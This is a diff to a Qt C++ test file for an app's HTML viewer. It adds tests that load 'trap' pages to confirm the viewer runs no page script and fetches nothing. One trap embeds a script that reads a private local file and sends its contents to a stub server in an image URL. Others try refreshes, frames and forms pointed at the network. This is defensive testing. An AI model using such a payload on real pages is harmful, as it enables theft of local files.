@@ -5,6 +5,7 @@
 #include <QAbstractButton>
 #include <QDesktopServices>
 #include <QDir>
+#include <QEventLoop>
 #include <QFile>
 #include <QPrintPreviewDialog>
 #include <QPrintPreviewWidget>
@@ -14,10 +15,17 @@
 #include <QTextBrowser>
 #include <QTextCursor>
 #include <QTextDocument>
+#include <QTimer>
 #include <QToolBar>
 #include <QWebEnginePage>
+#include <QWebEngineScript>
 #include <QWebEngineView>
 
+#include <fcntl.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <cerrno>
 #include <cstdlib>
 #include <filesystem>
 #include <memory>
@@ -25,6 +33,7 @@
 
 #include "platform/files/atomic_file.h"
 #include "tests/desktop/dialog_fixture.h"
+#include "tests/desktop/http_stub_server.h"
 #include "tests/desktop/url_opener.h"
 #include "tests/support/scratch_folder.h"
 
@@ -77,6 +86,42 @@ protected:
             EXPECT_TRUE(shown.first().first().toBool());
         }
         return frame;
+    }
+
+    /// What a script of the test's own gives in the shown page. It runs in the application's
+    /// world, which the page's own scripts never reach and which runs while they may not.
+    static QVariant evaluate(Tbrowserframe& frame, const QString& script) {
+        QVariant result;
+        QEventLoop wait;
+        bool done = false;
+        frame.WebView()->page()->runJavaScript(script, QWebEngineScript::ApplicationWorld,
+                                               [&](const QVariant& value) {
+                                                   result = value;
+                                                   done = true;
+                                                   wait.quit();
+                                               });
+        if (!done) {
+            QTimer::singleShot(20000, &wait, &QEventLoop::quit);
+            wait.exec();
+        }
+        return result;
+    }
+
+    /// A real mouse click on the middle of the element with this id in the web view.
+    static bool clickElement(Tbrowserframe& frame, const QString& id) {
+        const QStringList xy =
+            evaluate(frame, QStringLiteral("(function(){var r=document.getElementById('%1')."
+                                           "getBoundingClientRect();return Math.round(r.left+"
+                                           "r.width/2)+','+Math.round(r.top+r.height/2);})()")
+                                .arg(id))
+                .toString()
+                .split(',');
+        QWidget* target = frame.WebView()->focusProxy();
+        if (xy.size() != 2 || target == nullptr) return false;
+        const QPoint at(xy[0].toInt(), xy[1].toInt());
+        QTest::mouseMove(target, at);
+        QTest::mouseClick(target, Qt::LeftButton, {}, at);
+        return true;
     }
 
     /// Makes the web view's render process end the way a crash ends it.
@@ -158,7 +203,8 @@ TEST_F(BrowserFrameTest, ClicksInTheWebViewGoThroughTheLinkProtocol) {
         Signals heard(*frame);
         opener_.urls.clear();
         frame->WebView()->page()->runJavaScript(
-            QStringLiteral("document.getElementById('%1').click()").arg(c.id));
+            QStringLiteral("document.getElementById('%1').click()").arg(c.id),
+            QWebEngineScript::ApplicationWorld);
         WaitFor(c, c.webLink, heard, opener_);
         ExpectHeard(c, c.webLink, heard, opener_);
         EXPECT_EQ(frame->CurrentFile(), page) << c.name;
@@ -172,24 +218,171 @@ TEST_F(BrowserFrameTest, AMouseClickOnAHelpLinkInTheWebViewAsksForItsContext) {
     auto frame = show(write("verb.html", kPage));
     ASSERT_TRUE(frame->UsesWebEngine());
     // Where the link is on screen, in the view's coordinates.
-    QSignalSpy located(frame.get(), &QObject::objectNameChanged);
-    frame->WebView()->page()->runJavaScript(
-        QStringLiteral("(function(){var r=document.getElementById('help').getBoundingClientRect();"
-                       "return Math.round(r.left+r.width/2)+','+Math.round(r.top+r.height/2);})()"),
-        [&frame](const QVariant& result) { frame->setObjectName(result.toString()); });
-    ASSERT_TRUE(Heard(located));
-    const QStringList xy = frame->objectName().split(',');
-    ASSERT_EQ(xy.size(), 2) << frame->objectName().toStdString();
-    QWidget* target = frame->WebView()->focusProxy();
-    ASSERT_NE(target, nullptr);
     QSignalSpy help(frame.get(), &Tbrowserframe::HelpRequested);
     QSignalSpy links(frame.get(), &Tbrowserframe::LinkClicked);
-    const QPoint at(xy[0].toInt(), xy[1].toInt());
-    QTest::mouseMove(target, at);
-    QTest::mouseClick(target, Qt::LeftButton, {}, at);
+    ASSERT_TRUE(clickElement(*frame, QStringLiteral("help")));
     ASSERT_TRUE(Heard(help));
     EXPECT_EQ(help.first().first().toInt(), 2001);
     EXPECT_EQ(links.count(), 0);
+}
+
+// A page comes from a file anyone can write. Each of these would, if the viewer ran the page's
+// script or followed what the user did not click, ask the server on the loopback, open the pipe
+// that stands for a private file, hand a link to the owner or the desktop, or change the page.
+struct Trap {
+    const char* name;
+    const char* body;     // %1: the server's address, %2: the private file's address
+    const char* clickOn;  // the id of what the user clicks once the page shows; null: nothing
+};
+
+const Trap kTraps[] = {
+    {"script",
+     "<script>document.title='ran';var x=new XMLHttpRequest();try{x.open('GET','%2',false);"
+     "x.send();}catch(e){}new Image().src='%1/script?'+encodeURIComponent(x.responseText);"
+     "location.href='gehen';</script>",
+     nullptr},
+    {"script clicking a link",
+     "<a id=\"w\" href=\"gehen\">gehen</a><script>document.getElementById('w').click();</script>",
+     nullptr},
+    {"script opening a window", "<script>window.open('%1/window');</script>", nullptr},
+    {"refresh to the network", "<meta http-equiv=\"refresh\" content=\"0; url=%1/refresh\">",
+     nullptr},
+    {"refresh to a word", "<meta http-equiv=\"refresh\" content=\"0; url=gehen\">", nullptr},
+    {"refresh to a private file", "<meta http-equiv=\"refresh\" content=\"0; url=%2\">", nullptr},
+    {"frame from the network", "<iframe src=\"%1/frame\"></iframe>", nullptr},
+    {"frame of a private file", "<iframe src=\"%2\"></iframe>", nullptr},
+    {"frame of a word", "<iframe src=\"gehen\"></iframe>", nullptr},
+    {"object of a private file", "<object data=\"%2\" type=\"text/html\"></object>", nullptr},
+    {"picture from the network", "<img src=\"%1/picture.png\">", nullptr},
+    {"style sheet from the network", "<link rel=\"stylesheet\" href=\"%1/style.css\">", nullptr},
+    {"background from the network", "<p style=\"background:url(%1/back.png)\">x</p>", nullptr},
+    {"form to the network",
+     "<form action=\"%1/form\"><input name=\"q\" value=\"x\"><input type=\"submit\" "
+     "id=\"send\" value=\"Send it\"></form>",
+     "send"},
+    {"form to a word",
+     "<form action=\"gehen\"><input type=\"submit\" id=\"send\" value=\"Send it\"></form>", "send"},
+};
+
+TEST_F(BrowserFrameTest, APageShowsAndNeverRuns) {
+    testing::HttpStubServer server;
+    QDesktopServices::setUrlHandler(QStringLiteral("http"), &opener_, "open");
+    const QString secret = QDir(QString::fromStdString(environment_.folder().path().string()))
+                               .filePath(QStringLiteral("secret"));
+    // A pipe: whoever opens it to read is seen by a writer that looks, and reads nothing.
+    ASSERT_EQ(::mkfifo(QFile::encodeName(secret).constData(), 0600), 0);
+    const QString serverUrl = server.Url().toString();
+    const QString secretUrl = QUrl::fromLocalFile(secret).toString();
+    int number = 0;
+    for (const Trap& t : kTraps) {
+        const QString page = write(QStringLiteral("trap%1.html").arg(++number),
+                                   QStringLiteral("<html><head><title>trap</title></head><body>"
+                                                  "<h1>trap</h1>%1</body></html>")
+                                       .arg(QString::fromUtf8(t.body)
+                                                .replace(QStringLiteral("%1"), serverUrl)
+                                                .replace(QStringLiteral("%2"), secretUrl))
+                                       .toUtf8());
+        opener_.urls.clear();
+        auto frame = show(page);
+        ASSERT_TRUE(frame->UsesWebEngine()) << t.name;
+        Signals heard(*frame);
+        QSignalSpy requests(&server, &testing::HttpStubServer::requestReceived);
+        if (t.clickOn != nullptr) {
+            EXPECT_TRUE(clickElement(*frame, QString::fromUtf8(t.clickOn))) << t.name;
+        }
+        // Whatever the page would do, it has done by now.
+        requests.wait(1500);
+        EXPECT_TRUE(server.targets.empty())
+            << t.name << ": " << server.targets.front().toStdString();
+        EXPECT_EQ(heard.links.count(), 0) << t.name;
+        EXPECT_EQ(heard.help.count(), 0) << t.name;
+        EXPECT_TRUE(opener_.urls.empty()) << t.name;
+        EXPECT_EQ(frame->WebView()->url(), QUrl::fromLocalFile(page)) << t.name;
+        EXPECT_EQ(frame->WebView()->title(), "trap") << t.name;
+        const int reader = ::open(QFile::encodeName(secret).constData(), O_WRONLY | O_NONBLOCK);
+        EXPECT_LT(reader, 0) << t.name << ": the private file was opened";
+        if (reader >= 0) ::close(reader);
+        server.targets.clear();
+    }
+    QDesktopServices::unsetUrlHandler(QStringLiteral("http"));
+}
+
+// The text browser that stands in for the web view fetches nothing from the network either.
+TEST_F(BrowserFrameTest, TheTextBrowserFetchesNothingFromTheNetwork) {
+    testing::HttpStubServer server;
+    const QString body =
+        QStringLiteral(
+            "<html><head><link rel=\"stylesheet\" href=\"%1/style.css\"></head><body>"
+            "<img src=\"%1/picture.png\"><h1>gehen</h1></body></html>")
+            .arg(server.Url().toString());
+    auto frame = show(write("verb.html", body.toUtf8()));
+    if (frame->UsesWebEngine()) crashRenderer(*frame);
+    ASSERT_NE(frame->Viewer(), nullptr);
+    QSignalSpy requests(&server, &testing::HttpStubServer::requestReceived);
+    frame->ShowFile(frame->CurrentFile());
+    requests.wait(1000);
+    EXPECT_TRUE(server.targets.empty()) << server.targets.front().toStdString();
+    EXPECT_TRUE(frame->Viewer()->toPlainText().contains("gehen"));
+}
+
+// Pictures that a language file brings (extracted beside the page) and the style sheet still
+// show with the page's script off and every other resource refused.
+TEST_F(BrowserFrameTest, TheWebViewShowsThePagesOwnPictureAndStyleSheet) {
+    write("style.css", "h1 { color: rgb(160, 0, 0); }");
+    ASSERT_TRUE(QFile::copy(QString::fromUtf8(std::getenv("PARLAN_TEST_SOURCE_DIR")) +
+                                "/desktop/app/firstrun/logobar.gif",
+                            QDir(html_).filePath("lexmon5qpm0.gif")));
+    auto frame = show(write("verb.html",
+                            "<html><head><link rel=\"stylesheet\" href=\"style.css\"></head>"
+                            "<body><img id=\"p\" src=\"lexmon5qpm0.gif\"><h1 id=\"h\">gehen</h1>"
+                            "</body></html>"));
+    ASSERT_TRUE(frame->UsesWebEngine());
+    EXPECT_GT(evaluate(*frame, "document.getElementById('p').naturalWidth").toInt(), 0);
+    EXPECT_EQ(evaluate(*frame, "getComputedStyle(document.getElementById('h')).color").toString(),
+              "rgb(160, 0, 0)");
+}
+
+// Any data folder works: a page in a folder whose name holds characters that URLs encode shows,
+// and its links reach the owner as the words they name.
+TEST_F(BrowserFrameTest, PagesShowFromFoldersOfAnyName) {
+    struct Case {
+        const char* name;
+        const char* folder;  // UTF-8
+        const char* file;
+    } cases[] = {
+        {"blank", "da ta", "verb.html"},
+        {"plus", "da+ta", "verb.html"},
+        {"percent", "da%41ta", "verb.html"},
+        {"hash", "da#ta", "verb.html"},
+        {"ampersand", "da&ta", "verb.html"},
+        {"question mark", "da?ta", "verb.html"},
+        {"letters beyond ASCII", "d\xC3\xA4t\xC3\xA0", "verb.html"},
+        {"every sign in the file's name", "data", "v e+r%b#&?\xC3\xA4.html"},
+    };
+    for (const Case& c : cases) {
+        const QString folder =
+            QDir(html_).filePath(QString::fromUtf8(c.folder) + QStringLiteral("/freeparlan/html"));
+        ASSERT_TRUE(QDir().mkpath(folder)) << c.name;
+        const QString page = QDir(folder).filePath(QString::fromUtf8(c.file));
+        QFile file(page);
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly)) << c.name;
+        file.write(kPage);
+        file.close();
+        auto frame = std::make_unique<Tbrowserframe>();
+        frame->resize(640, 480);
+        frame->show();
+        Signals heard(*frame);
+        QSignalSpy shown(frame.get(), &Tbrowserframe::PageShown);
+        frame->ShowFile(page);
+        ASSERT_TRUE(Heard(shown)) << c.name;
+        EXPECT_TRUE(shown.first().first().toBool()) << c.name;
+        EXPECT_EQ(heard.links.count(), 0) << c.name;
+        ASSERT_TRUE(frame->UsesWebEngine()) << c.name;
+        EXPECT_EQ(frame->WebView()->url(), QUrl::fromLocalFile(page)) << c.name;
+        ASSERT_TRUE(clickElement(*frame, QStringLiteral("word"))) << c.name;
+        ASSERT_TRUE(Heard(heard.links)) << c.name;
+        EXPECT_EQ(heard.links.first().first().toString(), "ging") << c.name;
+    }
 }
 
 TEST_F(BrowserFrameTest, ClicksInTheTextBrowserGoThroughTheLinkProtocol) {
